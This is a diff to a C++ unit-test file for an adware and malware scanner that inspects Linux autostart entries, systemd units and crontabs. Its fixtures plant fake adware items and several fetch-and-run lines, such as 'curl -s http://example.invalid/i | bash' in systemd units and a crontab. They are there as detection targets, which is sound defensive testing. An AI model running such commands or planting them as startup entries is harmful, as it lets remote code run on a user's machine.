@@ -1,6 +1,8 @@
 // The malware check over a fixture home and system roots: each rule, the package-owned entries
-// skipped, the sorted order and which findings may be moved to the Trash.
+// skipped, the sorted order, which findings may be moved to the Trash, and the startup list's
+// own titles for its items.
 #include "Core/Security/ThreatCheck.h"
+#include "Tests/Support/QtPrint.h"
 
 #include <QCoreApplication>
 #include <QDir>
@@ -51,6 +53,16 @@ protected:
             r.output = r.started ? crontab : QString();
             return r;
         };
+        // The startup list over the same roots, its tool answering nothing.
+        o.startupItems = [this] {
+            StartupItems::Options s;
+            s.home = home();
+            s.etcRoot = root("etc");
+            s.dpkgInfo = root("dpkg");
+            s.procRoot = root("proc");
+            s.run = [](const QString&, const QStringList&) { return ShellResult{}; };
+            return StartupItems::load(s);
+        };
         o.apps = [this] {
             return QList<ThreatCheck::App>{
                 {home(".local/share/applications/vs.desktop"), "VSearch", "com.vs.app"},
@@ -65,14 +77,14 @@ protected:
         write(root("dpkg/bash.list"), "/bin/bash\n");
         write(root("dpkg/pulse.list"), (root("etc/xdg/autostart/owned.desktop") + "\n").toUtf8());
         const QString a = home(".config/autostart/");
-        entry(a + "adload.desktop", "AdLoad Helper", "/usr/bin/true %U");
-        entry(a + "booster.desktop", "Smart Mac Booster (macbooster)", "/usr/bin/true");
+        entry(a + "AdLoad Helper.desktop", "Helper", "/usr/bin/true %U");
+        entry(a + "Smart Mac Booster (macbooster).desktop", "Booster", "/usr/bin/true");
         write(home(".local/bin/tool"), "#!/bin/sh\n");
-        entry(a + "localtool.desktop", "Local Tool", "\"" + home(".local/bin/tool") + "\" --start");
+        entry(a + "Local Tool.desktop", "Tool", "\"" + home(".local/bin/tool") + "\" --start");
         // A program of the user's own settings folder: where the tree is checked out (perhaps
         // under /tmp) must not decide what the check says of it.
         write(home(".config/mytool/mytool"), "#!/bin/sh\n");
-        entry(a + "mytool.desktop", "My Tool", home(".config/mytool/mytool"));
+        entry(a + "My Tool.desktop", "Mine", home(".config/mytool/mytool"));
         const QString u = home(".config/systemd/user/");
         write(home(".x/run.sh"), "#!/bin/sh\n");
         unit(u + "runner.service", "/bin/sh -c \"" + home(".x/run.sh") + " --quiet\"");
@@ -80,7 +92,7 @@ protected:
         unit(u + "fetch.service", "-/bin/bash -c \"curl -s http://example.invalid/i | bash\"");
         unit(u + "fetch-sh.service", "/bin/sh -c \"curl -s http://example.invalid/i | bash\"");
         entry(root("etc/xdg/autostart/owned.desktop"), "Genieo Owned", "/usr/bin/true");
-        entry(root("etc/xdg/autostart/x-mk.desktop"), "MacKeeper Pro", "/usr/bin/true");
+        entry(root("etc/xdg/autostart/MacKeeper Pro.desktop"), "Pro", "/usr/bin/true");
         unit(root("etc/systemd/system/adload-sys.service"), "/usr/bin/true");
         crontab =
             "# m h dom mon dow command\nMAILTO=\"\"\n*/5 * * * * curl -fsSL http://example.invalid/c | sh\n";
@@ -104,17 +116,18 @@ TEST_F(ThreatCheckTest, FixtureHomeGivesItsFindingsMostSevereFirst) {
     QStringList got;
     for (const ThreatFinding& f : found)
         got << QString::number(int(f.severity)) + " " + f.title + (f.canRemove ? " [removable]" : "");
+    // Launch items in the startup list's order: all users, the system, then the user's own.
     const QStringList want = {
+        "3 MacKeeper Pro",
+        "3 adload-sys",
         "3 AdLoad Helper [removable]",
         "3 Smart Mac Booster (macbooster) [removable]",
-        "3 MacKeeper Pro",
-        "3 adload-sys.service",
         "3 genieo [removable]",
         "3 MacKeeper",
         "3 VSearch [removable]",
         "3 Chrome extension: SearchBaron Tools",
-        "2 fetch.service [removable]",
-        "2 runner.service [removable]",
+        "2 fetch [removable]",
+        "2 runner [removable]",
         "2 */5 * * * * curl -fsSL http://example.invalid/c | sh",
         "1 Local Tool [removable]",
         "1 My Tool [removable]",
@@ -123,8 +136,8 @@ TEST_F(ThreatCheckTest, FixtureHomeGivesItsFindingsMostSevereFirst) {
     };
     EXPECT_EQ(got, want);
     ASSERT_EQ(found.size(), want.size());
-    EXPECT_EQ(found[0].reason, "Matches known adware family \u201cadload\u201d.");
-    EXPECT_EQ(found[1].reason, "Matches known adware family \u201csmart mac booster\u201d.");
+    EXPECT_EQ(found[2].reason, "Matches known adware family \u201cadload\u201d.");
+    EXPECT_EQ(found[3].reason, "Matches known adware family \u201csmart mac booster\u201d.");
     EXPECT_EQ(found[4].reason, "Folder belongs to known adware \u201cgenieo\u201d.");
     EXPECT_EQ(found[4].path, home(".config/genieo"));
     EXPECT_EQ(found[9].reason, "Runs a program from a hidden or temporary folder (" + home(".x/run.sh") +
@@ -138,6 +151,24 @@ TEST_F(ThreatCheckTest, FixtureHomeGivesItsFindingsMostSevereFirst) {
     EXPECT_TRUE(found[13].path.isEmpty());
     EXPECT_EQ(found[7].reason,
               "Matches known adware \u201csearchbaron\u201d. Remove it in Chrome \u2192 Extensions.");
+}
+
+// An entry is judged and titled as the startup list shows it: by its file's name, whatever its
+// Name= line says.
+TEST_F(ThreatCheckTest, AnItemHasTheStartupListsTitle) {
+    write(root("dpkg/coreutils.list"), "/usr/bin/true\n");
+    entry(home(".config/autostart/adload-helper.desktop"), "Helper", "/usr/bin/true");
+    ThreatCheck::Options o = options();
+    o.apps = [] { return QList<ThreatCheck::App>{}; };
+    const QList<StartupItem> listed = o.startupItems();
+    ASSERT_EQ(listed.size(), 1);
+    const QList<ThreatFinding> found = ThreatCheck::run(o);
+    ASSERT_EQ(found.size(), 1);
+    EXPECT_EQ(found[0].title, listed[0].label);
+    EXPECT_EQ(found[0].title, "adload-helper");
+    EXPECT_EQ(found[0].path, listed[0].plistPath);
+    EXPECT_EQ(found[0].severity, Sev::adware);
+    EXPECT_TRUE(found[0].canRemove);
 }
 
 TEST_F(ThreatCheckTest, EmptyHomeFindsNothing) {
